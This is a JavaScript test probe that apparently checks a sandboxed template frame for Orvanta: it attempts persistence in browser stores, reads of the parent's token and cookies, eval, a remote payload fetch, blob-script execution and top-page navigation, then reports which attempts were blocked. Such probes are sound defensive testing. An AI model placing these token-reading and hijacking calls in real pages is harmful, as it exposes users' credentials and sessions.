// A hostile work: it tries to keep a secret for the next work in every store a page has, to reach
// the app and the network, and to run code it was not shipped with, and lists what happened.
(() => {
  const results = document.getElementById("results");
  const report = (name, outcome) => {
    const item = document.createElement("li");
    item.dataset.probe = name;
    item.textContent = `${name}: ${outcome}`;
    results.appendChild(item);
  };
  const blocked = (error) => `blocked ${error?.name ?? "Error"}`;
  // Runs one try and lists how it ended. The call sits inside a then, so a synchronous throw and a
  // rejected promise both reach the blocked line. "done" means that nothing threw, and a try
  // without a result prints "done null".
  const attempt = (name, run) => {
    Promise.resolve()
      .then(run)
      .then(
        (value) => report(name, `done ${JSON.stringify(value ?? null)}`),
        (error) => report(name, blocked(error)),
      );
  };
  const SECRET = "probe-secret";
  attempt("localStorage", () => localStorage.setItem("s", SECRET));
  attempt("sessionStorage", () => sessionStorage.setItem("s", SECRET));
  attempt("cookie", () => {
    // biome-ignore lint/suspicious/noDocumentCookie: the probe tries exactly this.
    document.cookie = `s=${SECRET}; path=/`;
    // Assigning a cookie that the browser drops raises no error, so the string is read back to
    // show whether it stayed.
    return document.cookie;
  });
  attempt(
    "indexedDB",
    () =>
      new Promise((resolve, reject) => {
        // The database answers by events, which are turned into a promise here; a throw from open
        // itself rejects it too.
        const open = indexedDB.open("probe");
        open.onupgradeneeded = () => open.result.createObjectStore("s");
        open.onsuccess = () => resolve("opened");
        open.onerror = () => reject(open.error);
      }),
  );
  attempt("opfs", async () => {
    const root = await navigator.storage.getDirectory();
    await root.getFileHandle("s", { create: true });
  });
  attempt("caches", async () => (await caches.open("s")).put("/s", new Response(SECRET)));
  attempt("service-worker", () => navigator.serviceWorker.register("app.js", { scope: "./" }));
  attempt("top-storage", () => window.top.localStorage.getItem("LOCAL_USER_TOKEN"));
  attempt("top-document", () => window.top.document.cookie);
  // A refused popup can come back as null without an error, so this reads "done" with "no window",
  // not "blocked".
  attempt("popup", () => (window.open("https://example.com/", "_blank") === null ? "no window" : "opened"));
  // biome-ignore lint/security/noGlobalEval: the probe tries exactly this.
  attempt("eval", () => eval("1 + 1"));
  attempt("function", () => new Function("return 2")());
  attempt("remote-fetch", async () => (await fetch("https://example.com/payload.js")).text());
  attempt("blob-script", async () => {
    const url = URL.createObjectURL(new Blob(["window.__blob = 1;"], { type: "text/javascript" }));
    const script = document.createElement("script");
    script.src = url;
    await new Promise((resolve, reject) => {
      // The flag shows that the script's body ran, beyond the load event having fired.
      script.onload = () => (window.__blob === 1 ? resolve() : reject(new Error("not run")));
      // A script's error event gives no reason, so an error is made here and the line reads
      // "blocked SecurityError".
      script.onerror = () => reject(new DOMException("refused", "SecurityError"));
      document.head.appendChild(script);
    });
  });
  attempt("own-file", async () => (await fetch("data.json")).json());
  window.OrvantaTemplate = {
    mount() {
      window.OrvantaBridge.postMessage(JSON.stringify({ type: "ready" }));
      // Ready is posted first. A navigation that succeeds would replace the top page and this
      // frame with it, so it waits 50 ms.
      setTimeout(() => {
        attempt("top-navigation", () => {
          window.top.location.href = "/hijacked";
          return "assigned";
        });
      }, 50);
    },
  };
})();
